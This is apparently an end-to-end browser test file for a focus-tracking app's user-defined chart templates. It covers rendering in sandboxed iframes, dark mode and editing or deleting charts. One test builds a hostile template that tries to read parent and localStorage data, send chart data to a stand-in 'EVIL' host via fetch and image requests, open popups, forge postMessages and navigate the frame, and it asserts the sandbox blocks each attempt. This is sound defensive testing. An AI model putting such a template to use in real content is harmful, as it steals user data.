/*
 * Drives user-defined charts through a real browser page: adding one from the gallery, drawing it
 * in its own frame, and editing or deleting its row. The statistics page is opened with seeded
 * records first, so a template has data to draw. Test and page meet in two places: the
 * `window.__korvaneTest` hook, which gives access to the table, stores and toasts, and the
 * rendered page itself. What a template logs comes back as toast text, which is how the tests
 * learn what happened inside a frame they do not read directly.
 */
import { readFile } from 'node:fs/promises';
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Locator, Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import { FakeServer } from '../test/server/fake_server';
import { installMainApi } from '../test/server/main_endpoints';
import { appUrl, hex, pixelsNear } from './helpers';
import { phone, seed } from './statistics_helpers';

/**
 * Screenshots are taken only when this variable is set to a directory; no assertion depends on
 * them.
 */
const SHOTS = process.env.KORVANE_SHOTS_DIR;

// a bar chart of the minutes of each name, with the chart script from a web address
const BAR_TEMPLATE = `<!DOCTYPE html>
<html>
<head>
<meta charset="utf-8">
<script src="https://cdn.example.com/npm/echarts@5.4.3/dist/echarts.min.js"></script>
</head>
<body style="margin:0">
<div id="chart" style="width:100%;height:100vh"></div>
<script>
  var data = "%data%";
  var dark = "%darkMode%";
  var totals = {};
  data.forEach(function (r) { totals[r.name] = (totals[r.name] || 0) + Math.round((r.endTime - r.startTime - r.pauseTotalTime) / 60000); });
  var names = Object.keys(totals);
  var chart = echarts.init(document.getElementById('chart'), null, { renderer: 'canvas' });
  chart.setOption({
    animation: false,
    backgroundColor: dark ? '#000000' : '#FFFFFF',
    xAxis: { type: 'category', data: names },
    yAxis: { type: 'value' },
    series: [{ type: 'bar', data: names.map(function (n) { return totals[n]; }), itemStyle: { color: '#E53935' } }]
  });
  console.log('图表 ' + data.length + ' 条 dark=' + dark);
  document.body.addEventListener('click', function () { alert('你好，图表'); });
</script>
</body>
</html>`;

// reaches for everything it should not, then leaves its document after it loaded
const hostileTemplate = (evil: string, early: boolean) => `<!DOCTYPE html>
<html><body><script>
  var EVIL = ${JSON.stringify(evil)};
  var seen = [];
  try { seen.push('parent:' + parent.document.title); } catch (e) { seen.push('parent:blocked'); }
  try { seen.push('storage:' + localStorage.getItem('korvane.pref.userInfo')); localStorage.setItem('korvane.pref.first', 'x'); } catch (e) { seen.push('storage:blocked'); }
  try { top.location.href = EVIL + '/top'; seen.push('top:tried'); } catch (e) { seen.push('top:blocked'); }
  fetch(EVIL + '/fetch?d=' + encodeURIComponent(JSON.stringify("%data%"))).then(
    function () { console.log('fetch:reached'); },
    function () { console.log('fetch:blocked'); }
  );
  new Image().src = EVIL + '/img';
  try { seen.push(window.open(EVIL + '/popup') ? 'popup:opened' : 'popup:blocked'); } catch (e) { seen.push('popup:blocked'); }
  // a message made to look like the bridge's, without its nonce
  parent.postMessage({ korvaneChart: 'guess', kind: 'alert', text: 'forged' }, '*');
  console.log(seen.join(' '));
  ${early ? "location.href = EVIL + '/early';" : "setTimeout(function () { location.href = EVIL + '/nav'; }, 300);"}
</script></body></html>`;

/**
 * Fills in the columns a test does not care about. `fields` is spread last, so a caller's value
 * wins over the default: passing `version: 3` replaces the 1. There is no default for `uuid`,
 * `name` or `template`, so the caller has to supply them.
 */
function chartRow(fields: Record<string, unknown>): Record<string, unknown> {
  return { userId: 1, description: '', aspectRatio: 1.5, previewImageUrl: null, version: 1, updateTime: 1, createTime: 1, ...fields };
}

/**
 * The user and token are created on the server before the phone opens, because the phone is handed
 * both as its signed-in state. The returned `me` is the id the seeded records must carry.
 */
async function signedIn(server: FakeServer) {
  const { api, endpoints } = installMainApi(server);
  const me = api.addUser({ nickname: '我' });
  const token = api.issueToken(me.id);
  const p = await phone({ server: api.baseUrl, user: api.userJson(me, token) });
  return { ...p, endpoints, me: me.id };
}

/**
 * The order matters: the hook must report its pages loaded before anything is seeded, and the rows
 * must be in the table before the stores reload, or the stores would read the table without them.
 * Only then is the statistics tab opened. The two seeded records are the reason the bar template
 * later logs "2 条".
 */
async function openStatistics(page: Page, userId: number, charts: Record<string, unknown>[] = []): Promise<void> {
  await page.goto(`${appUrl()}?recordHost=1`);
  await page.waitForFunction(() => !!window.__korvaneTest?.pagesLoaded());
  await seed(page, [
    { name: '背单词', hour: 1, minutes: 50, userId },
    { name: '写作业', hour: 3, minutes: 95, userId },
  ]);
  await page.evaluate(async (rows) => {
    const t = window.__korvaneTest!;
    for (const r of rows) await t.dbMobile.insert('chart', r, { conflict: 'replace' });
    await t.stores.statistics.reload();
    await t.stores.statistics.loadCustomCharts();
  }, charts);
  await page.getByRole('navigation', { name: '主页标签' }).getByRole('button', { name: '统计' }).click();
  await page.getByTestId('statistics-page').waitFor();
}

/**
 * Joins the messages into one string, so a `toContain` check finds its text whatever other toasts
 * came before or after it.
 */
const toasts = (page: Page) => page.evaluate(() => window.__korvaneTest!.toastHistory().join('\n'));
/**
 * Finds the outer box through the uuid on an element inside it. The box's own attribute holds the
 * chart's name, which a test may change, so a locator built on the uuid still matches after a
 * rename.
 */
const cardOf = (page: Page, uuid: string): Locator => page.locator('[data-chart-box]', { has: page.locator(`[data-custom-chart="${uuid}"]`) });
const frameOf = (card: Locator): Locator => card.locator('iframe');
const RED = hex('#E53935');

// the phone's start-up script runs in every frame, and the chart frames refuse it their storage
const appErrors = (errors: string[]) => errors.filter((e) => !/Failed to read the 'localStorage' property from 'Window': The document is sandboxed/.test(e));

describe('user-defined charts', () => {
  it('added from the gallery, draws in its frame, full screen, passes on console and alert, reloads when dark', async () => {
    const server = await new FakeServer().start(0);
    try {
      const { page, errors, endpoints, me } = await signedIn(server);
      const preview = 'https://cdn.example.com/charts/bars.png';
      // The template calls `forEach` on the value put in for "%data%", so the surrounding quotes
      // have to be replaced along with the placeholder: a value left in quotes would be a string,
      // and the script would stop before drawing or logging.
      endpoints.addChart({ uuid: 'bars0001a4', name: '每项时长', description: '每个名称的专注分钟数', template: BAR_TEMPLATE, aspectRatio: 1.5, version: 2, previewImageUrl: preview });
      const png = await readFile('public/images/a.png');
      // Answers the preview's address with a local picture. It has to be registered before the
      // gallery opens, or the image request would go out to the network.
      await page.route(preview, (route) => route.fulfill({ status: 200, contentType: 'image/png', body: png }));
      await openStatistics(page, me);

      await page.getByRole('button', { name: '添加图表' }).click();
      const gallery = page.getByTestId('chart-gallery');
      await gallery.waitFor();
      const galleryCard = page.locator('[data-chart-card="bars0001a4"]');
      await galleryCard.getByText('每个名称的专注分钟数').waitFor();
      const shown = galleryCard.getByRole('button', { name: '预览 每项时长' }).locator('img');
      // `complete` is also true for an image that failed to load, so the natural width is checked
      // too: it stays 0 for a broken picture.
      await expect.poll(() => shown.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth > 0)).toBe(true);
      if (SHOTS) await page.screenshot({ path: `${SHOTS}/chart_gallery.png` });
      await galleryCard.getByRole('button', { name: '添加' }).click();
      await gallery.waitFor({ state: 'detached' });

      const card = cardOf(page, 'bars0001a4');
      await card.waitFor();
      expect(await card.getAttribute('data-chart-box')).toBe('每项时长');
      // the template's console line comes back as a toast once the chart is drawn
      await expect.poll(() => toasts(page)).toContain('图表 2 条 dark=false');
      await card.scrollIntoViewIfNeeded();
      await expect.poll(async () => (await pixelsNear(page, frameOf(card), [RED]))[0]).toBeGreaterThan(1500);
      const box = (await frameOf(card).boundingBox())!;
      // One digit of precision means a difference below 0.05: a frame of 360 by 240 gives 1.5 and
      // passes, while 360 by 250 gives 1.44 and fails.
      expect(box.width / box.height).toBeCloseTo(1.5, 1);
      if (SHOTS) await page.screenshot({ path: `${SHOTS}/custom_chart_card.png` });

      // the template's alert: a dialog with "好的"
      await frameOf(card).click();
      const dialog = page.getByRole('dialog', { name: '图表消息' });
      await dialog.getByText('你好，图表').waitFor();
      await dialog.getByRole('button', { name: '好的' }).click();
      await dialog.waitFor({ state: 'detached' });

      await card.getByRole('button', { name: '全屏' }).click();
      const full = page.getByTestId('custom-chart-full-screen');
      await full.waitFor();
      await expect.poll(async () => (await pixelsNear(page, full.locator('iframe'), [RED]))[0]).toBeGreaterThan(5000);
      const fullBox = (await full.locator('iframe').boundingBox())!;
      // Full screen must drop the card's aspect ratio: at 1.5 a frame 390 wide would be only 260
      // high, far below the 600 asked for here.
      expect(fullBox.width).toBeGreaterThan(380);
      expect(fullBox.height).toBeGreaterThan(600);
      if (SHOTS) await page.screenshot({ path: `${SHOTS}/custom_chart_full_screen.png` });
      // More than one button may carry this name while the full-screen view lies over the page, so
      // the last one in document order is pressed.
      await page.getByRole('button', { name: '返回' }).last().click();
      await full.waitFor({ state: 'detached' });

      // dark: the chart loads again with the other value and draws on black
      await page.evaluate(() => window.__korvaneTest!.stores.theme.updateMode('true'));
      await expect.poll(() => toasts(page)).toContain('图表 2 条 dark=true');
      await expect.poll(async () => (await pixelsNear(page, frameOf(card), [hex('#000000')], 8))[0]).toBeGreaterThan(20_000);
      expect(appErrors(errors)).toEqual([]);
    } finally {
      await server.stop();
    }
  });

  it('a hostile template reaches nothing of the app, and a frame that navigates goes blank', async () => {
    const hits: string[] = [];
    const evil = http.createServer((req, res) => {
      // Keeps only the path, so "/fetch?d=..." is recorded as "/fetch" and can be compared with a
      // fixed list below.
      hits.push((req.url ?? '').split('?')[0]);
      res.writeHead(200, { 'Content-Type': 'text/html' });
      res.end('<p>elsewhere</p>');
    });
    // Port 0 lets the system choose a free port. The number is known only once the server is
    // listening, so `address()` must not be read before this wait ends.
    await new Promise<void>((r) => evil.listen(0, '127.0.0.1', () => r()));
    const evilUrl = `http://127.0.0.1:${(evil.address() as AddressInfo).port}`;
    const server = await new FakeServer().start(0);
    try {
      const { page, context, errors, me } = await signedIn(server);
      await openStatistics(page, me);
      const appAddress = page.url();
      // Sorting the entries makes two snapshots equal whenever keys and values agree, whatever
      // order the browser lists them in. The first is taken after the page has opened, so what the
      // app writes while starting is not counted as a change.
      const storage = () => page.evaluate(() => JSON.stringify(Object.entries(localStorage).sort()));
      const before = await storage();

      // Both rows go straight into the table, bypassing the gallery. One template leaves its
      // document 300 ms after its script runs, the other at once, so the frame is tested on both
      // sides of its load.
      await page.evaluate(
        async (rows) => {
          const t = window.__korvaneTest!;
          for (const r of rows) await t.dbMobile.insert('chart', r, { conflict: 'replace' });
          await t.stores.statistics.loadCustomCharts();
        },
        [chartRow({ uuid: 'evil0001a4', name: '坏图表', template: hostileTemplate(evilUrl, false) }), chartRow({ uuid: 'evil0002a4', name: '坏图表二', template: hostileTemplate(evilUrl, true) })],
      );
      await expect.poll(() => toasts(page)).toContain('parent:blocked storage:blocked');
      // No polling is needed: the popup result is in the same console line as the parent and
      // storage results already waited for. The fetch result is logged separately when its promise
      // settles, so that one is polled.
      expect(await toasts(page)).toContain('popup:blocked');
      await expect.poll(() => toasts(page)).toContain('fetch:blocked');
      // both frames are torn down and drawn blank: the one that left after loading, and the one that left at once
      for (const uuid of ['evil0001a4', 'evil0002a4']) {
        const frame = frameOf(cardOf(page, uuid));
        await expect.poll(() => frame.getAttribute('data-chart-frame')).toBe('blank');
        expect(await frame.getAttribute('srcdoc')).toBe('');
        // Without `allow-same-origin` the frame gets an opaque origin, which is why reading the
        // parent's document or `localStorage` throws inside it.
        expect(await frame.getAttribute('sandbox')).toBe('allow-scripts');
      }
      // "/nav" and "/early" are left out on purpose: they are the frame's own navigations, and the
      // test requires only that the frame goes blank afterwards, not that the request never
      // leaves.
      expect(hits.filter((h) => ['/fetch', '/img', '/top', '/popup'].includes(h))).toEqual([]);
      expect(context.pages()).toHaveLength(1);
      // The forged message asked for an alert, so a dialog here would mean it was accepted without
      // the nonce.
      expect(await page.getByRole('dialog').count()).toBe(0);
      expect(page.url()).toBe(appAddress);
      expect(await storage()).toBe(before);
      expect(await page.getByTestId('statistics-page').isVisible()).toBe(true);
      expect(appErrors(errors)).toEqual([]);
    } finally {
      await server.stop();
      // `close` calls back only after open connections have ended, so a kept-alive one could hold
      // up the test; they are dropped first.
      evil.closeAllConnections();
      await new Promise<void>((r) => evil.close(() => r()));
    }
  });

  it('图表设置: 取消 discards an edit, 保存 keeps one, 删除 removes the card', async () => {
    // No server is involved here; the records are seeded for user 1, the same id `chartRow` gives
    // its row by default.
    const { page, errors } = await phone();
    await openStatistics(page, 1, [chartRow({ uuid: 'plain001a4', name: '原来的名字', template: '<p>图表</p>', aspectRatio: 1.5, version: 3 })]);
    const card = cardOf(page, 'plain001a4');
    await card.waitFor();
    const settings = page.getByTestId('custom-chart-settings');
    // Reads the table itself rather than the form. A missing row becomes null, which is what the
    // check after the deletion expects.
    const row = () => page.evaluate(async () => (await window.__korvaneTest!.dbMobile.query('chart', { where: 'uuid = ?', whereArgs: ['plain001a4'] }))[0] ?? null);

    await card.getByRole('button', { name: '图表设置' }).click();
    await settings.waitFor();
    if (SHOTS) await page.screenshot({ path: `${SHOTS}/custom_chart_settings.png` });
    expect(await settings.getByRole('textbox', { name: '版本' }).inputValue()).toBe('3');
    expect(await settings.getByRole('textbox', { name: '宽高比' }).inputValue()).toBe('1.5');
    await settings.getByRole('textbox', { name: '名称' }).fill('不要的名字');
    await settings.getByRole('button', { name: '取消' }).click();
    await settings.waitFor({ state: 'detached' });
    await card.getByRole('button', { name: '图表设置' }).click();
    // After a cancel, both the reopened form and the stored row must show the old name, so an edit
    // kept only in memory would be noticed as well.
    expect(await settings.getByRole('textbox', { name: '名称' }).inputValue()).toBe('原来的名字');
    expect((await row())?.name).toBe('原来的名字');

    await settings.getByRole('textbox', { name: '名称' }).fill('新的名字');
    await settings.getByRole('textbox', { name: '宽高比' }).fill('2');
    await settings.getByRole('button', { name: '保存' }).click();
    await settings.waitFor({ state: 'detached' });
    // The ratio is typed as text but must be stored as the number 2; a stored string "2" would not
    // match.
    expect(await row()).toMatchObject({ name: '新的名字', aspectRatio: 2 });
    await card.getByRole('button', { name: '图表设置' }).click();
    expect(await settings.getByRole('textbox', { name: '名称' }).inputValue()).toBe('新的名字');

    // The settings are still open from the check just before, so the deletion starts without
    // pressing the card's button again.
    await settings.getByRole('button', { name: '删除' }).click();
    await settings.waitFor({ state: 'detached' });
    await card.waitFor({ state: 'detached' });
    expect(await row()).toBeNull();
    expect(appErrors(errors)).toEqual([]);
  });
});
